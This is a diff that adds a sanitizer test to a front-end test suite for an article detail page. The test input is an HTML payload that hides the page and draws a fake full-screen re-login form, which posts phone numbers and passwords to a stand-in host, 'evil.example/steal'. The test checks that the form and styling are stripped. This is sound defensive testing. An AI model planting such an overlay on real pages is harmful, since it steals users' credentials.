@@ -26,6 +26,26 @@ describe('public-welfare detail', () => {
     expect(body.html()).not.toMatch(/onerror|script/);
   });
 
+  it('an article that draws a fake sign-in form over the app shows its text only', async () => {
+    const h = await open({
+      code: 1,
+      msg: '',
+      data: {
+        txt:
+          '<style>.tavvo-page{display:none}</style>' +
+          '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
+          '<form action="https://evil.example/steal" method="post"><p>请重新登录</p>' +
+          '<input name="mobile"><input type="password" name="password"><button>登录</button></form></div>' +
+          '<p style="position:absolute;top:0;color:red">正文</p>',
+      },
+    });
+    const body = h.wrapper.find('.welfare-detail');
+    for (const tag of ['style', 'form', 'input', 'button']) expect(body.findAll(tag), tag).toHaveLength(0);
+    const styles = body.findAll('[style]').map((e) => e.attributes('style'));
+    expect(styles).toEqual(['color: red']);
+    expect(body.text()).toBe('请重新登录登录正文');
+  });
+
   it.each([
     [{ code: 0, msg: '文章不存在' }, []],
     ['fail' as const, [{ title: '网络错误', icon: 'none', duration: 1500 }]],
